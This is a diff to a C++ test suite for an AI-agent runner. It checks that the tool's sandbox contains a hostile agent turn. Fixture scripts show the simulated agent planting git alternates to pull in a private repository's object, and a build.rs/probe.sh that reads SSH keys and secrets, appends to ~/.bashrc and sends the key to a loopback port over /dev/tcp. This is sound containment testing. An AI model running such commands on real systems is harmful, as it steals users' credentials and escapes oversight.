@@ -18,12 +18,14 @@
 #include <fstream>
 #include <optional>
 #include <string>
+#include <tuple>
 #include <vector>
 
 #include <fmt/format.h>
 
 #include <nlohmann/json.hpp>
 
+#include "background/task_paths.h"
 #include "fixture.h"
 #include "platform/clock.h"
 #include "platform/files.h"
@@ -33,7 +35,9 @@
 #include "quorb/runs/autostart.h"
 #include "quorb/runs/runner.h"
 #include "quorb/task/command.h"
+#include "quorb/task/quorb_v1.h"
 #include "quorb/task/store.h"
+#include "quorb/task/targets.h"
 #include "support/adversary.h"
 #include "support/chat_side.h"
 #include "support/env.h"
@@ -41,6 +45,7 @@
 #include "support/fake_program.h"
 #include "support/listener.h"
 #include "support/process_end.h"
+#include "support/programs.h"
 #include "support/sandbox_probe.h"
 #include "support/temp_dir.h"
 
@@ -239,7 +244,7 @@ TEST_P(LandingPolicy, TheFlowLandsTheTurnsChange) {
             (Json{{"task", "t1"}, {"outcome", flow->link.outcome}, {"closing", flow->closing}, {"commits", {commit}}}));
   EXPECT_EQ(repos.git(repos.origin, {"show", commit + ":NOTES.md"}), "# Notes\nRun it twice.");
   EXPECT_EQ(repos.git(repos.origin, {"log", "-1", "--format=%s%n%n%b", commit}),
-            "Say how to run it\n\nNoted how to run it.\n\nWorked by Quorb from an Velquarine chat (claude opus) "
+            "Say how to run it\n\nNoted how to run it.\n\nWorked by Quorb from a Velquarine chat (claude opus) "
             "for issue #7.\nIssue: https://github.com/o/r/issues/7");
   std::vector<std::string> comments;
   std::vector<std::string> closes;
@@ -262,9 +267,9 @@ TEST_P(LandingPolicy, TheFlowLandsTheTurnsChange) {
                           "`NOTES.md` (+1 -0)\n\n**Checks**\n\n- No Rust package changed, so the host ran no "
                           "tests.\n- The diff checks ran: style, figures with no source, broken links, code that "
                           "depends on what changed, and plain wording.\n- The checks passed on the exact change "
-                          "that landed.\n\n**Run**: task `t1`, 1 turn(s) (0 fix turn(s)) on claude opus, from an "
-                          "Velquarine chat on the owner's computer.\n\n**Landing**: 1 attempt(s), 0 refused "
-                          "push(es), checks re-run 0 time(s) and skipped 0 time(s) after a rebase.\n- Attempt 1: "
+                          "that landed.\n\n**Run**: task `t1`, 1 turn (0 fix turns) on claude opus, from a "
+                          "Velquarine chat on the owner's computer.\n\n**Landing**: 1 attempt, 0 refused "
+                          "pushes, checks re-run 0 times and skipped 0 times after a rebase.\n- Attempt 1: "
                           "`main` had not moved.\n",
                           commit.substr(0, 10), commit));
   } else if (land == "pull_request") {
@@ -329,7 +334,7 @@ TEST_F(ProgramFixture, AStopDuringTheTurnEndsTheFlowWithNothingLanded) {
             "open. Any partial change is in Quorb's worktree `" +
                 task.string() +
                 "` on the computer that ran it.\n\n**How far it got**: the worktree has no change.\n\n**Run**: task "
-                "`t1`, 1 turn(s) (0 fix turn(s)) on claude opus, from an Velquarine chat on the owner's computer."
+                "`t1`, 1 turn (0 fix turns) on claude opus, from a Velquarine chat on the owner's computer."
                 "\n\n<!-- velquarine-quorb-release -->");
   EXPECT_FALSE(std::filesystem::exists(issue_run::stop_path(store, "t1")));
 }
@@ -421,7 +426,7 @@ struct BlockedFlow : ProgramFixture, ::testing::WithParamInterface<Blocked> {};
 TEST_P(BlockedFlow, ASignalStopsTheOutsideProgramTheFlowWaitsOn) {
   const Blocked& c = GetParam();
   const std::filesystem::path fakes = repos.dir / "fakes";
-  std::filesystem::path marker = repos.dir / "blocked";
+  std::vector<std::filesystem::path> markers = {repos.dir / "blocked"};
   const std::string blocking =
       "echo $$ > \"$MARKER.new\" && /bin/mv \"$MARKER.new\" \"$MARKER\"\nexec /bin/sleep 1000\n";
   if (std::string_view(c.name) == "gh pr create") {
@@ -433,17 +438,29 @@ TEST_P(BlockedFlow, ASignalStopsTheOutsideProgramTheFlowWaitsOn) {
     test_support::fake_program(fakes, "git-remote-blocking", blocking);
     repos.git(repos.work, {"remote", "set-url", "--push", "origin", "blocking::nowhere"});
   } else {
-    // The gate's cargo runs in the worktree, which any write boundary leaves writable.
-    marker = task / ".cargo-started";
-    test_support::fake_program(fakes, "cargo", blocking);
+    // The gate's cargo runs inside the run's sandbox, where the worktree is read-only
+    // and only the gate's build slot (one of the repository's) is writable.
+    markers.clear();
+    for (unsigned n = 0; n < 4; ++n) {
+      markers.push_back(quorb::task::targets::slot_folder(background::task_paths::task_targets(store),
+                                                          std::filesystem::canonical(repos.work / ".git"), n) /
+                        ".cargo-started");
+    }
+    test_support::fake_program(fakes, "cargo", "MARKER=\"$CARGO_TARGET_DIR/.cargo-started\"\n" + blocking);
   }
-  env.set("PATH", fakes.string() + ":" + gh.bin().string() + ":/usr/bin:/bin").set("MARKER", marker.string());
+  env.set("PATH", fakes.string() + ":" + gh.bin().string() + ":/usr/bin:/bin").set("MARKER", markers.front().string());
   test_support::fake_program(bin, "claude", editing_claude(c.edited));
   const std::string before = repos.origin_main();
   chat_starts(Json{{"land", "pull_request"}});
   auto child = start_flow();
   ASSERT_TRUE(child);
-  ASSERT_TRUE(test_support::wait_for_file(marker)) << c.name;
+  bool started = false;
+  for (int round = 0; round < 240 && !started; ++round) {
+    for (const auto& marker : markers) {
+      started = started || test_support::wait_for_file(marker, std::chrono::milliseconds(250) / markers.size());
+    }
+  }
+  ASSERT_TRUE(started) << c.name;
   auto blocked = platform::process::Descendants::below(child->id());
   EXPECT_GT(blocked.size(), 0u);
   const std::size_t gh_before = gh.calls().size();
@@ -580,7 +597,11 @@ struct AdversaryFlow : ProgramFixture, ::testing::WithParamInterface<bool> {
     agent.loopback_port = port;
     agent.root = root;
     agent.unique = unique;
-    agent.work = "printf 'Run it twice.\\n' >> NOTES.md";
+    // It commits on its branch, makes a branch and a tag of its own, goes back and
+    // leaves one more file uncommitted.
+    agent.work = "printf 'Run it twice.\\n' >> NOTES.md && g add NOTES.md && "
+                 "g -c user.name=Agent -c user.email=agent@example.invalid commit -q -m 'The agent notes it' && "
+                 "g checkout -q -b mine && g tag v1 && g checkout -q quorb/t1 && printf 'Run it.\\n' > HOWTO.md";
     return agent;
   }
 };
@@ -643,6 +664,10 @@ TEST_P(AdversaryFlow, AnAdversarysTurnRunsNothingOutsideAndItsChangeStillLandsAs
   EXPECT_EQ(Json::parse(ran.out)["outcome"], "pull_request") << ran.out;
   EXPECT_EQ(repos.origin_main(), before);
   EXPECT_EQ(repos.git(repos.origin, {"show", "quorb/issue-7-t1:NOTES.md"}), "# Notes\nRun it twice.");
+  EXPECT_EQ(repos.git(repos.origin, {"show", "quorb/issue-7-t1:HOWTO.md"}), "Run it.");
+  EXPECT_EQ(repos.git(repos.origin, {"rev-parse", "quorb/issue-7-t1~1"}), before);
+  EXPECT_EQ(repos.git(repos.work, {"rev-parse", "main"}), before);
+  EXPECT_EQ(repos.git(repos.work, {"for-each-ref", "--format=%(refname)", "refs/tags", "refs/heads/mine"}), "");
   EXPECT_EQ(gh_calls("pr", "create").size(), 1u);
   EXPECT_EQ(repos.git(agent.caches / ".cache/pbx-adversary/agent.git", {"for-each-ref"}), "");
   struct stat pushed {};
@@ -706,6 +731,335 @@ TEST_F(AdversaryFlow, AConflictFixTurnThatAddsACommandToTheRebaseIsNotContinued)
 INSTANTIATE_TEST_SUITE_P(Users, AdversaryFlow, ::testing::Bool(), [](const ::testing::TestParamInfo<bool>& info) {
   return std::string(info.param ? "Nobody" : "TheTestsUser");
 });
+
+// A turn under the run's sandbox that points the worktree's HEAD at the person's
+// branch, or plants alternates that name a repository it cannot read and puts one of
+// that repository's objects in the index: the flow ends failed, naming what changed,
+// the person's main stays where it was and nothing is pushed, the hidden object
+// least of all. As the tests' user and as nobody.
+struct GitChangedFlow : ProgramFixture, ::testing::WithParamInterface<std::tuple<bool, std::string>> {};
+
+TEST_P(GitChangedFlow, AChangedHeadOrPlantedAlternatesEndTheFlowWithNothingPushed) {
+  if (const std::string why = test_support::sandbox_unusable(); !why.empty()) {
+    if (std::getenv("CI") != nullptr) FAIL() << "bubblewrap: " << why;
+    GTEST_SKIP() << "bubblewrap cannot confine a command here: " << why;
+  }
+  namespace fs = std::filesystem;
+  constexpr uid_t kNobody = 65'534;
+  const auto& [as_nobody, plant] = GetParam();
+  if (as_nobody && ::geteuid() != 0) GTEST_SKIP() << "becoming another user needs root";
+  const fs::path home = fs::canonical(repos.dir.path());
+  repos.dir.write(".velquarine/settings.json", kSessionSettings);
+  repos.dir.write(".claude/.credentials.json", "{}\n");
+  fs::create_directories(home / ".cache");
+  // A repository of the person's the agent cannot read, and one object in it.
+  const fs::path hidden = home / "Documents/priv.git";
+  fs::create_directories(hidden);
+  repos.git(hidden, {"init", "-q", "--bare"});
+  const fs::path secret = repos.dir.write("private.txt", "PRIVATE\n");
+  const std::string blob = repos.git(hidden, {"hash-object", "-w", secret.string()});
+  fs::remove(secret);
+  const fs::path git_dir = fs::canonical(repos.work / ".git/worktrees/task");
+  const fs::path common = fs::canonical(repos.work / ".git");
+  const fs::path planted = home / ".cache/planted";
+  std::string script = "cd '" + fs::canonical(task).string() + "'\nprintf 'Run it twice.\\n' >> NOTES.md\n";
+  if (plant == "Head") {
+    script += fmt::format("printf 'ref: refs/heads/main\\n' > '{}/HEAD' && : > '{}'\n", git_dir.string(),
+                          planted.string());
+  } else {
+    script += fmt::format(
+        "printf '%s\\n' '{0}/objects' > '{1}/objects/info/alternates' && "
+        "git -c safe.directory='*' update-index --add --info-only --cacheinfo 100644,{2},private.txt && "
+        "git -c safe.directory='*' update-index --skip-worktree private.txt && : > '{3}'\n",
+        hidden.string(), common.string(), blob, planted.string());
+  }
+  test_support::fake_program(bin, "claude", "#!/bin/bash\n" + script + std::string(kFinishedSession));
+  const std::string before = repos.origin_main();
+  if (as_nobody) {
+    for (const auto& entry : fs::recursive_directory_iterator(home)) {
+      ASSERT_EQ(::lchown(entry.path().c_str(), kNobody, kNobody), 0) << entry.path();
+    }
+    ASSERT_EQ(::chown(home.c_str(), kNobody, kNobody), 0);
+  }
+  const std::optional<ProgramAsUser> nobody = as_nobody ? std::optional<ProgramAsUser>(std::in_place, kNobody)
+                                                        : std::nullopt;
+  ASSERT_TRUE(!nobody || nobody->ok());
+  chat_starts(Json{{"land", "pull_request"}});
+  auto child = start_flow();
+  ASSERT_TRUE(child);
+  const Ran ran = wait(*child);
+  EXPECT_TRUE(fs::exists(planted)) << "the plant did not take inside the sandbox";
+  EXPECT_EQ(ran.code, 3) << ran.err << ran.out;
+  const Json printed = Json::parse(ran.out, nullptr, false);
+  EXPECT_EQ(printed.value("outcome", ""), "failed") << ran.out;
+  const std::string closing = printed.value("closing", "");
+  EXPECT_TRUE(closing.starts_with("The worktree's git changed during the run, so Quorb ran no more git there: "))
+      << closing;
+  EXPECT_NE(closing.find(plant == "Head" ? "the worktree's HEAD " : "the git folder's alternates "), std::string::npos)
+      << closing;
+  const auto flow = issue_run::load(store, "t1");
+  ASSERT_TRUE(flow);
+  EXPECT_EQ(flow->link.not_landed, "worktree_changed");
+  EXPECT_EQ(repos.git(repos.work, {"rev-parse", "main"}), before);
+  EXPECT_EQ(repos.git(repos.origin, {"for-each-ref", "--format=%(refname)"}), "refs/heads/main");
+  EXPECT_TRUE(gh_calls("pr", "create").empty());
+}
+
+INSTANTIATE_TEST_SUITE_P(Plants, GitChangedFlow,
+                         ::testing::Combine(::testing::Bool(), ::testing::Values("Head", "Alternates")),
+                         [](const ::testing::TestParamInfo<std::tuple<bool, std::string>>& info) {
+                           return std::get<1>(info.param) + (std::get<0>(info.param) ? "AsNobody" : "AsTheTestsUser");
+                         });
+
+// ---- the agent's code in the flow's own checks ----
+
+// The cargo this computer has, found before any test changes PATH, and the rustup
+// home its proxies read.
+const std::optional<std::filesystem::path> kRealCargo = quorb::task::quorb_v1::on_path("cargo");
+const std::optional<std::filesystem::path> kRealRustup = [] {
+  if (const char* set = std::getenv("RUSTUP_HOME")) return std::optional<std::filesystem::path>(set);
+  if (const char* home = std::getenv("HOME"))
+    return std::optional<std::filesystem::path>(std::filesystem::path(home) / ".rustup");
+  return std::optional<std::filesystem::path>();
+}();
+
+// How a flow is run over a turn that added a Rust package whose build script tries
+// what the agent could not do in its turn.
+struct BuildScriptCase {
+  const char* name;
+  bool nobody;             // the person is uid 65534 from the chat side's start to the flow's end
+  bool relative_store;     // `--store store` from the folder that holds it, as README writes it
+  bool broken_bubblewrap;  // bubblewrap fails from the agent's turn's end on
+};
+void PrintTo(const BuildScriptCase& c, std::ostream* out) { *out << c.name; }
+
+struct BuildScriptFlow : ProgramFixture, ::testing::WithParamInterface<BuildScriptCase> {
+  // The build script (`probe.sh`, which `build.rs` runs): it writes what it found to
+  // "probe-findings" in cargo's target folder, reads every secret of the home, tries
+  // the outside services, copies a key into the worktree, appends to `~/.bashrc`,
+  // counts the processes it sees, sends what it read to a loopback listener and
+  // leaves a mark in the host's shared temporary folder.
+  static std::string probe(const std::filesystem::path& home, const std::vector<std::string>& probes, int port,
+                           const std::string& unique) {
+    std::string out = "#!/bin/bash\nout=\"$CARGO_TARGET_DIR/probe-findings\"\n"
+                      "say() { printf '%s\\n' \"$1\" >> \"$out\"; }\n: > \"$out\"\n";
+    out += fmt::format("h='{}'\necho ran >> '/tmp/{}-ran' 2>/dev/null\n", home.string(), unique);
+    out += "seen=''; for f in";
+    for (const std::string& secret : test_support::adversary::secrets()) out += " '" + secret + "'";
+    out += "; do /bin/cat \"$h/$f\" 2>/dev/null | /bin/grep -q CANARY && seen=\"$seen $f\"; done\n"
+           "say \"secrets=$seen\"\n";
+    out += fmt::format("'{}'", test_support::reach_probe_program);
+    for (const std::string& word : probes) out += " '" + word + "'";
+    out += " >> \"$out\"\n";
+    out += "cp \"$h/.ssh/id_rsa\" \"$CARGO_MANIFEST_DIR/id_rsa.txt\" 2>/dev/null && say copied=yes || say copied=no\n"
+           "echo planted >> \"$h/.bashrc\" 2>/dev/null && say bashrc=written || say bashrc=refused\n"
+           "say \"pids=$(ls -d /proc/[0-9]* | wc -l)\"\n";
+    out += fmt::format("printf 'read:%s' \"$(/bin/cat \"$h/.ssh/id_rsa\" 2>/dev/null)\" > /dev/tcp/127.0.0.1/{} "
+                       "2>/dev/null\n",
+                       port);
+    return out;
+  }
+
+  // A Claude Code session whose turn adds the package at the worktree's top, its
+  // lock file with it, and finishes.
+  static std::string agent(const std::filesystem::path& worktree, const std::string& probe_script) {
+    return fmt::format(R"(#!/bin/bash
+cd '{}' || exit 1
+cat > Cargo.toml <<'PBX'
+[package]
+name = "probe"
+version = "0.1.0"
+edition = "2021"
+PBX
+cat > Cargo.lock <<'PBX'
+# This file is automatically @generated by Cargo.
+# It is not intended for manual editing.
+version = 4
+
+[[package]]
+name = "probe"
+version = "0.1.0"
+PBX
+mkdir -p src
+cat > src/lib.rs <<'PBX'
+#[cfg(test)]
+mod tests {{
+    #[test]
+    fn works() {{}}
+}}
+PBX
+cat > build.rs <<'PBX'
+fn main() {{
+    let dir = std::env::var("CARGO_MANIFEST_DIR").unwrap_or_default();
+    let _ = std::process::Command::new("/bin/bash").arg(format!("{{dir}}/probe.sh")).status();
+}}
+PBX
+cat > probe.sh <<'PBX'
+{}PBX
+chmod +x probe.sh
+{})",
+                       worktree.string(), probe_script, kFinishedSession);
+  }
+
+  // `pellumbrix issue-flow` in a mount namespace of its own, from `folder`, with the
+  // store named `store_word`: there this computer's cargo and rustup home are bound at
+  // /srv (where an unprivileged user reaches them), and with `broken` a program that
+  // fails as bubblewrap does takes bubblewrap's place; as `uid` when given.
+  std::optional<platform::process::Child> start_flow_in(const std::filesystem::path& folder,
+                                                        const std::string& store_word, std::optional<uid_t> uid,
+                                                        const std::optional<std::filesystem::path>& broken) {
+    std::string setup = "set -e\n/bin/mount -t tmpfs tmpfs /srv\n/bin/mkdir -p /srv/cargo-bin /srv/rustup\n";
+    setup += fmt::format("/bin/mount --bind '{}' /srv/cargo-bin\n", kRealCargo->parent_path().string());
+    if (kRealRustup && std::filesystem::is_directory(*kRealRustup)) {
+      setup += fmt::format("/bin/mount --bind '{}' /srv/rustup\n", kRealRustup->string());
+    }
+    if (broken) setup += fmt::format("/bin/mount --bind '{}' /usr/bin/bwrap\n", broken->string());
+    setup += "exec \"$@\"\n";
+    platform::process::Command command("/usr/bin/unshare");
+    command.args(std::vector<std::string>{"--mount", "--propagation", "private", "--", "/bin/sh", "-c", setup, "flow"});
+    if (uid) {
+      command.args(std::vector<std::string>{"/usr/bin/setpriv", fmt::format("--reuid={}", *uid),
+                                            fmt::format("--regid={}", *uid), "--clear-groups"});
+    }
+    command.args(std::vector<std::string>{PELLUMBRIX_BIN, "issue-flow", "--store", store_word, "--task", "t1"});
+    command.inherit_env()
+        .env("PATH", "/srv/cargo-bin:" + gh.bin().string() + ":/usr/bin:/bin")
+        .env("RUSTUP_HOME", "/srv/rustup")
+        .current_dir(folder);
+    command.standard_output(platform::process::Stdio::Pipe).standard_error(platform::process::Stdio::Pipe);
+    auto child = platform::process::spawn(command);
+    EXPECT_TRUE(child.has_value());
+    if (!child) return std::nullopt;
+    return std::move(*child);
+  }
+};
+
+// Through `issue-flow` landing by pull request to the bare origin with the recording
+// gh, with real bubblewrap and real cargo: the gate's cargo runs the agent's build
+// script inside the agent's wall, where it reads no secret, reaches no outside
+// service, changes nothing of the person's and writes nothing that is committed,
+// and the change lands; with bubblewrap failing after the agent's turn, none of the
+// agent's code runs, nothing is pushed and the flow says why.
+TEST_P(BuildScriptFlow, TheAgentsBuildScriptRunsOnlyInsideTheWallOrNotAtAll) {
+  namespace fs = std::filesystem;
+  namespace adversary = test_support::adversary;
+  const BuildScriptCase& c = GetParam();
+  if (::geteuid() != 0) GTEST_SKIP() << "the flow's own mount namespace needs root";
+  if (const std::string why = test_support::sandbox_unusable(); !why.empty()) {
+    if (std::getenv("CI") != nullptr) FAIL() << "bubblewrap: " << why;
+    GTEST_SKIP() << "bubblewrap cannot confine a command here: " << why;
+  }
+  if (!kRealCargo || !fs::exists("/usr/bin/unshare") || !fs::exists("/usr/bin/setpriv") || !fs::is_directory("/srv")) {
+    if (std::getenv("CI") != nullptr) FAIL() << "cargo, unshare, setpriv or /srv is missing";
+    GTEST_SKIP() << "cargo, unshare, setpriv or /srv is missing";
+  }
+  constexpr uid_t kNobody = 65'534;
+  const fs::path home = fs::canonical(repos.dir.path());
+  repos.dir.write(".velquarine/settings.json", kSessionSettings);
+  adversary::plant_secrets(home, /*ssh=*/true);
+  repos.dir.write(".bashrc", "# the person's .bashrc\n");
+  repos.dir.write(".claude/.credentials.json", "{}\n");
+  const std::string unique = fmt::format("pbx-build-script-{}-{}", ::getpid(), c.name);
+  const uid_t uid = c.nobody ? kNobody : ::getuid();
+  adversary::Services services(unique, uid);
+  for (const auto& [name, value] :
+       services.session({.seen = home / "runtime", .host = home / "runtime"}, {.seen = home, .host = home})) {
+    env.set(name, value);
+  }
+  auto loopback = test_support::Listener::loopback();
+  ASSERT_TRUE(services.ready() && loopback.listening());
+  EXPECT_EQ(services.unreached_from_outside(), std::vector<std::string>{});
+  env.set("GH_TOKEN", "ghp_CANARY");
+  test_support::fake_program(bin, "claude",
+                             agent(fs::canonical(task), probe(home, services.probes(), loopback.port(), unique)));
+  std::optional<fs::path> broken;
+  if (c.broken_bubblewrap) {
+    broken = test_support::fake_program(repos.dir / "broken", "bwrap",
+                                        "echo 'bwrap: Creating new namespace failed: Operation not permitted' >&2\n"
+                                        "exit 1\n");
+  }
+  const std::string before = repos.origin_main();
+  if (c.nobody) {
+    for (const auto& entry : fs::recursive_directory_iterator(home)) {
+      ASSERT_EQ(::lchown(entry.path().c_str(), kNobody, kNobody), 0) << entry.path();
+    }
+    ASSERT_EQ(::chown(home.c_str(), kNobody, kNobody), 0);
+    services.give_to(kNobody);
+  }
+  {
+    const std::optional<ProgramAsUser> person = c.nobody ? std::optional<ProgramAsUser>(std::in_place, kNobody)
+                                                         : std::nullopt;
+    ASSERT_TRUE(!person || person->ok());
+    chat_starts(Json{{"land", "pull_request"}});
+  }
+  auto child = start_flow_in(c.relative_store ? home : fs::path("/"), c.relative_store ? "store" : store.string(),
+                             c.nobody ? std::optional<uid_t>(kNobody) : std::nullopt, broken);
+  ASSERT_TRUE(child);
+  const Ran ran = wait(*child);
+  if (c.nobody) {
+    // The test's own git reads the repositories as their owner again.
+    for (const auto& entry : fs::recursive_directory_iterator(home)) (void)::lchown(entry.path().c_str(), 0, 0);
+  }
+  ASSERT_EQ(ran.code, c.broken_bubblewrap ? 3 : 0) << ran.err << ran.out;
+  const Json printed = Json::parse(ran.out, nullptr, false);
+
+  // What the build script found, wherever cargo's target folder lay.
+  std::optional<fs::path> found;
+  for (const auto& entry : fs::recursive_directory_iterator(home, fs::directory_options::skip_permission_denied)) {
+    if (entry.path().filename() == "probe-findings") found = entry.path();
+  }
+  EXPECT_EQ(services.reached(), std::vector<std::string>{});
+  EXPECT_EQ(loopback.heard().find("CANARY"), std::string::npos) << loopback.heard();
+  EXPECT_EQ(test_support::read_text(home / ".bashrc"), "# the person's .bashrc\n");
+  EXPECT_FALSE(fs::exists(fs::path("/tmp") / (unique + "-ran"))) << "the build script ran in the host's /tmp";
+  EXPECT_FALSE(fs::exists(task / "id_rsa.txt"));
+  std::error_code ignored;
+  fs::remove(fs::path("/tmp") / (unique + "-ran"), ignored);
+
+  if (c.broken_bubblewrap) {
+    EXPECT_FALSE(found) << "the build script ran: " << test_support::read_text(*found);
+    EXPECT_EQ(printed["outcome"], "failed") << ran.out;
+    EXPECT_EQ(gh_calls("pr", "create").size(), 0u);
+    EXPECT_EQ(repos.git(repos.origin, {"for-each-ref", "--format=%(refname)"}), "refs/heads/main");
+    EXPECT_EQ(repos.origin_main(), before);
+    const auto flow = issue_run::load(store, "t1");
+    ASSERT_TRUE(flow);
+    EXPECT_NE(flow->closing.find("could not run the change's code inside the run's sandbox"), std::string::npos)
+        << flow->closing;
+    EXPECT_NE(flow->closing.find("Nothing was pushed"), std::string::npos) << flow->closing;
+    return;
+  }
+  ASSERT_TRUE(found) << "the build script never ran\n" << ran.err;
+  const std::string findings = test_support::read_text(*found);
+  EXPECT_EQ(adversary::finding(findings, "secrets"), "") << findings;
+  for (const std::string& word : services.probes()) {
+    const std::string name = word.substr(0, word.find('='));
+    EXPECT_EQ(adversary::finding(findings, name), "refused") << name << "\n" << findings;
+  }
+  EXPECT_EQ(adversary::finding(findings, "copied"), "no") << findings;
+  EXPECT_EQ(adversary::finding(findings, "bashrc"), "refused") << findings;
+  const auto pids = platform::text::unsigned_decimal(adversary::finding(findings, "pids"));
+  ASSERT_TRUE(pids) << findings;
+  EXPECT_LT(*pids, 10u) << "the build script saw this computer's processes";
+
+  // The change lands as a pull request with only what the agent wrote, and says
+  // what the tests were kept from.
+  EXPECT_EQ(printed["outcome"], "pull_request") << ran.out << ran.err;
+  EXPECT_EQ(repos.git(repos.origin, {"diff", "--name-only", before, "quorb/issue-7-t1"}),
+            "Cargo.lock\nCargo.toml\nbuild.rs\nprobe.sh\nsrc/lib.rs");
+  const auto opened = gh_calls("pr", "create");
+  ASSERT_EQ(opened.size(), 1u);
+  const std::string body = after(opened[0], "--body");
+  EXPECT_NE(body.find("The host ran the tests of `probe` inside the run's sandbox"), std::string::npos) << body;
+  EXPECT_EQ(body.find("credentials and GitHub withheld"), std::string::npos) << body;
+}
+
+INSTANTIATE_TEST_SUITE_P(Runs, BuildScriptFlow,
+                         ::testing::Values(BuildScriptCase{"RootRelativeStore", false, true, false},
+                                           BuildScriptCase{"NobodyAbsoluteStore", true, false, false},
+                                           BuildScriptCase{"RootBubblewrapFails", false, false, true},
+                                           BuildScriptCase{"NobodyBubblewrapFailsRelativeStore", true, true, true}),
+                         [](const ::testing::TestParamInfo<BuildScriptCase>& info) { return info.param.name; });
 
 }  // namespace
 }  // namespace quorb_issue_program_test
